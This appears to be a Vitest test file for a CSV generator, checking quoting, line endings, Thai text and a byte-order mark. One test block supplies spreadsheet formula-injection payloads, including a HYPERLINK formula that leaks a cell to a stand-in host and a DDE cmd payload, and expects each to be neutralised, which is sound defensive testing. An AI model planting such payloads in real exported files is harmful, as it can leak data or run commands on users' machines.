import { describe, it, expect } from 'vitest';
import { toCSV } from '../../app/file-generators/index.js';

const BOM = '\ufeff';
const csv = (rows: unknown) => {
  const bytes = Buffer.from(toCSV(rows));
  expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
  return bytes.toString('utf8');
};

describe('toCSV', () => {
  it.each([
    ['plain cells', [['a', 'b'], ['c', 'd']], 'a,b\r\nc,d\r\n'],
    ['Thai text', [['ชื่อ', 'ราคา'], ['กาแฟ', 45]], 'ชื่อ,ราคา\r\nกาแฟ,45\r\n'],
    ['a comma', [['a,b']], '"a,b"\r\n'],
    ['quotes', [['say "hi"']], '"say ""hi"""\r\n'],
    ['a line feed', [['a\nb', 'c']], '"a\nb",c\r\n'],
    ['a carriage return', [['a\rb']], '"a\rb"\r\n'],
    ['CRLF inside a cell', [['a\r\nb']], '"a\r\nb"\r\n'],
    ['empty rows and cells', [[], ['', 'x', '']], '\r\n,x,\r\n'],
    ['numbers, null, absent and booleans', [[1.5, -2, -0, 1e21, null, undefined, true, false]], '1.5,-2,0,1e+21,,,true,false\r\n'],
    ['a row that is not a list', ['solo', 7, ['x']], 'solo\r\n7\r\nx\r\n'],
    ['rows that are not a list', { a: 1 }, ''],
    ['no rows', [], ''],
  ])('writes %s', (_label, rows, body) => {
    expect(csv(rows)).toBe(BOM + body);
  });

  it.each([
    ['=HYPERLINK("http://x.test/?"&A1)', `"'=HYPERLINK(""http://x.test/?""&A1)"`],
    ['=cmd|\' /C calc\'!A0', `'=cmd|' /C calc'!A0`],
    ['+1+1', `'+1+1`],
    ['-1+1', `'-1+1`],
    ['@SUM(A1:A2)', `'@SUM(A1:A2)`],
    ['\t=1', `'\t=1`],
    ['\uff1d1+1', `'\uff1d1+1`],
    ['a=1', 'a=1'],
  ])('keeps the text cell %j from running as a formula', (cell, written) => {
    expect(csv([[cell]])).toBe(`${BOM}${written}\r\n`);
  });

  it('leaves negative numbers as numbers', () => {
    expect(csv([[-5, -0.25]])).toBe(`${BOM}-5,-0.25\r\n`);
  });
});
